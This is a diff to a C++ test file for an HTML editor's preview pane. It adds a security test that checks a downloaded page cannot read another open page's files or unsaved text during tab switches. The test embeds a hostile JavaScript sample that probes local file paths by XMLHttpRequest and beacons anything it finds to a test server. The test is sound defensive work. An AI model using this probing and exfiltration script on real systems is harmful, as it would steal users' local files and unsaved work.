@@ -26,6 +26,7 @@
 #include "platform/ui/web_view.h"
 #include "support/browser_engine.h"
 #include "support/event_wait.h"
+#include "support/http_test_server.h"
 #include "support/idle_cost.h"
 #include "views/ui/view_switches.h"
 
@@ -69,6 +70,12 @@ struct preview_swaps : testing::main_window_fixture {
         run("mnunew_click");
     }
     std::string shown_copy() { return documents().shown_document()->tempFilename; }
+    // File > Open of the page at `path`.
+    void open_page(const std::string& path) {
+        clscodewindow record;
+        record.FILENAME = path;
+        documents().add_document(testing::read_file_bytes(path), std::move(record));
+    }
     QRgb shown_ground() { return ground_of(browser().grab().toImage()); }
     // The page of the shown document is in the view, read whole, and nothing covers it.
     bool shows_shown_document() {
@@ -129,6 +136,63 @@ TEST_F(preview_swaps, a_tab_switched_in_both_shows_its_own_page_at_once_and_neve
         EXPECT_TRUE(std::all_of(seen.begin(), first_own, [&](QRgb each) { return each == before; })) << "switch " << switched << ": " << grounds;
         EXPECT_TRUE(std::all_of(first_own, seen.end(), [&](QRgb each) { return each == expected; })) << "switch " << switched << ": " << grounds;
     }
+    EXPECT_TRUE(prompts.asked().empty());
+}
+
+// A page opened from Downloads, shown in Both, asks its host without pause for other pages' copies
+// (its own copy's name with other numbers, in its own folder and in another page's) and for that
+// page's files, and sends what it reads to a server. The user switches to the other page's tab and
+// back: the page still shown during a switch reads nothing of the page switched to, whose unsaved
+// text and folder stay its own, and the page switched to is shown.
+TEST_F(preview_swaps, a_page_probing_for_other_copies_during_tab_switches_reads_nothing_of_them) {
+    testing::http_test_server server;
+    const std::string other_folder = folder.file("site/");
+    folder.write("site/notes.txt", "SITE-FILE of the other page");
+    const std::string other_page = folder.write("site/other.html", "<html><body><p>other page</p></body></html>");
+    folder.write("Downloads/own.txt", "own neighbour");
+    const std::string hostile = folder.write(
+        "Downloads/hostile.html",
+        "<html><body style='background:#c02020'><p>downloaded</p><script>"
+        "var server = '" + server.url("/") + "', other = '" + QUrl::fromLocalFile(QString::fromStdString(other_folder)).path(QUrl::FullyEncoded).toStdString() + "';"
+        "function read(address) { try { var r = new XMLHttpRequest(); r.open('GET', address, false); r.send();"
+        "  return r.status === 200 ? r.responseText : ''; } catch (e) { return ''; } }"
+        "var told = 0; function tell(what) { new Image().src = server + what + (what.indexOf('?') < 0 ? '?' : '&') + (++told) + '-' + Math.random(); }"
+        "if (read('own.txt') === 'own neighbour') tell('own-read');"
+        "var here = location.pathname, folder = here.slice(0, here.lastIndexOf('/') + 1), name = here.slice(folder.length);"
+        "var stem = name.replace(/[0-9]+[.]html$/, ''), addresses = [other + 'notes.txt'];"
+        "for (var n = 0; n < 12; ++n) { if (stem + n + '.html' !== name) addresses.push(folder + stem + n + '.html');"
+        "  addresses.push(other + stem + n + '.html'); }"
+        "addEventListener('load', function probe() { addresses.forEach(function (address) { var text = read(address);"
+        "  if (text.indexOf('UNSAVED') >= 0 || text.indexOf('SITE-FILE') >= 0) tell('leak?' + encodeURIComponent(text.slice(0, 40))); });"
+        "  setTimeout(probe, 0); });"
+        "</script></body></html>");
+    // The other page, opened first and changed: its copy holds what its file does not.
+    open_page(other_page);
+    editor().set_text("<html><body style='margin:0;background:#2040c0'><p>UNSAVED lines of the other page</p></body></html>");
+    open_page(hostile);
+    // The window's own untitled document goes: the two pages follow each other at every switch.
+    documents().ebtab_TabClick(1);
+    ASSERT_TRUE(documents().close_current_document(true));
+    ASSERT_EQ(documents().code_window_col().size(), 2u);
+    documents().ebtab_TabClick(2);
+    ASSERT_EQ(documents().shown_document()->FILENAME, hostile);
+    run("mnuviewboth_click");
+    ASSERT_TRUE(wait_until([&] { return shows_shown_document(); })) << state();
+    const auto told = [&](const std::string& what) {
+        const std::vector<std::string> requests = server.requests();
+        return std::count_if(requests.begin(), requests.end(), [&](const std::string& r) { return r.find("GET /" + what) == 0; });
+    };
+    // The page reads its own folder and can tell the server so: what it could read it would send.
+    ASSERT_TRUE(wait_until([&] { return told("own-read") > 0; }));
+    editor().setFocus();
+    for (int switched = 1; switched <= 4; ++switched) {
+        key(Qt::Key_Tab, Qt::ControlModifier);
+        ASSERT_TRUE(wait_until([&] { return shows_shown_document(); })) << "switch " << switched << ": " << state();
+    }
+    // Shown again at every other switch, and read anew each time, the page told the server it read
+    // its own folder: whatever else it read would have reached the server too.
+    EXPECT_TRUE(wait_until([&] { return told("own-read") >= 3; })) << told("own-read");
+    EXPECT_EQ(told("leak"), 0);
     EXPECT_TRUE(prompts.asked().empty());
 }
 
